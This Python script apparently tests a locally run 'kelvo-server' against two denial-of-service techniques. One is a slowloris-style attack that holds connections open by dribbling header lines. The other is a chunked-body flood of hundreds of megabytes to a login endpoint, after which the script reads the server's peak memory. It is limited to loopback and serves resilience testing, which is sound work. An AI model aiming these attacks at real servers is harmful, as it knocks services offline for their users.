#!/usr/bin/env python3
"""Tries two attacks on a kelvo-server run by hand on loopback, and prints what they did.

  slow-headers PORT [--slow 14] [--seconds 5]
      Holds --slow connections that each send one header line every 2 s, and counts the normal requests
      (GET of an unknown /account/ page, answered at once) served meanwhile.
  chunked-flood PORT [--megabytes 500] [--pid PID]
      Sends a chunked body of --megabytes to the account service, stops at the answer or the end, and with
      --pid prints the server's peak memory (VmHWM) afterwards.

Only for 127.0.0.1: start the server with `kelvo-server --port 0 ...` and give the port it prints.
"""

import argparse
import socket
import sys
import threading
import time

HOST = "127.0.0.1"


def normal_request(port, timeout):
    try:
        with socket.create_connection((HOST, port), timeout=timeout) as s:
            s.sendall(b"GET /account/nothing HTTP/1.1\r\nHost: 127.0.0.1\r\nConnection: close\r\n\r\n")
            data = s.recv(64)
            return data.startswith(b"HTTP/1.1 ")
    except OSError:
        return False


def slow_headers(args):
    stop = threading.Event()

    def slow_client(i):
        try:
            s = socket.create_connection((HOST, args.port), timeout=30)
            s.sendall(b"GET /account/nothing HTTP/1.1\r\nHost: 127.0.0.1\r\n")
            n = 0
            while not stop.wait(2):
                s.sendall(b"X-Slow-%d: %d\r\n" % (i, n))
                n += 1
        except OSError:
            pass

    threads = [threading.Thread(target=slow_client, args=(i,), daemon=True) for i in range(args.slow)]
    for t in threads:
        t.start()
    time.sleep(1)  # let every slow client connect first
    served = failed = 0
    end = time.monotonic() + args.seconds
    while time.monotonic() < end:
        if normal_request(args.port, timeout=max(0.1, end - time.monotonic())):
            served += 1
        else:
            failed += 1
    stop.set()
    print(f"{args.slow} slow-header connections: {served} normal requests served, {failed} failed in {args.seconds} s")


def peak_rss_mb(pid):
    with open(f"/proc/{pid}/status") as f:
        for line in f:
            if line.startswith("VmHWM:"):
                return int(line.split()[1]) / 1024
    return None


def chunked_flood(args):
    before = peak_rss_mb(args.pid) if args.pid else None
    s = socket.create_connection((HOST, args.port), timeout=30)
    s.sendall(b"POST /account/v1/LoginWithEmailAddress HTTP/1.1\r\nHost: 127.0.0.1\r\n"
              b"Content-Type: application/json\r\nTransfer-Encoding: chunked\r\n\r\n")
    chunk = b"10000\r\n" + b"a" * 0x10000 + b"\r\n"
    total = args.megabytes * 1024 * 1024
    sent = 0
    s.setblocking(False)
    answer = b""
    start = time.monotonic()
    try:
        while not answer and (sent < total or sent % len(chunk)):
            try:
                answer = s.recv(4096)
                if not answer:
                    break
            except BlockingIOError:
                pass
            try:
                sent += s.send(chunk[sent % len(chunk):] if sent % len(chunk) else chunk)
            except BlockingIOError:
                time.sleep(0.001)
        if not answer:
            s.setblocking(True)
            s.sendall(b"0\r\n\r\n")
            answer = s.recv(4096)
    except OSError as e:
        print(f"connection ended: {e}")
    status = answer.split(b"\r\n", 1)[0].decode(errors="replace") if answer else "(no answer)"
    print(f"sent {sent / 1024 / 1024:.1f} MB in {time.monotonic() - start:.1f} s; answer: {status}")
    if args.pid:
        print(f"server peak RSS: {before:.1f} MB before, {peak_rss_mb(args.pid):.1f} MB after")


def main():
    parser = argparse.ArgumentParser(description=__doc__, formatter_class=argparse.RawDescriptionHelpFormatter)
    sub = parser.add_subparsers(dest="attack", required=True)
    p = sub.add_parser("slow-headers")
    p.add_argument("port", type=int)
    p.add_argument("--slow", type=int, default=14)
    p.add_argument("--seconds", type=float, default=5)
    p = sub.add_parser("chunked-flood")
    p.add_argument("port", type=int)
    p.add_argument("--megabytes", type=int, default=500)
    p.add_argument("--pid", type=int)
    args = parser.parse_args()
    {"slow-headers": slow_headers, "chunked-flood": chunked_flood}[args.attack](args)


if __name__ == "__main__":
    sys.exit(main())
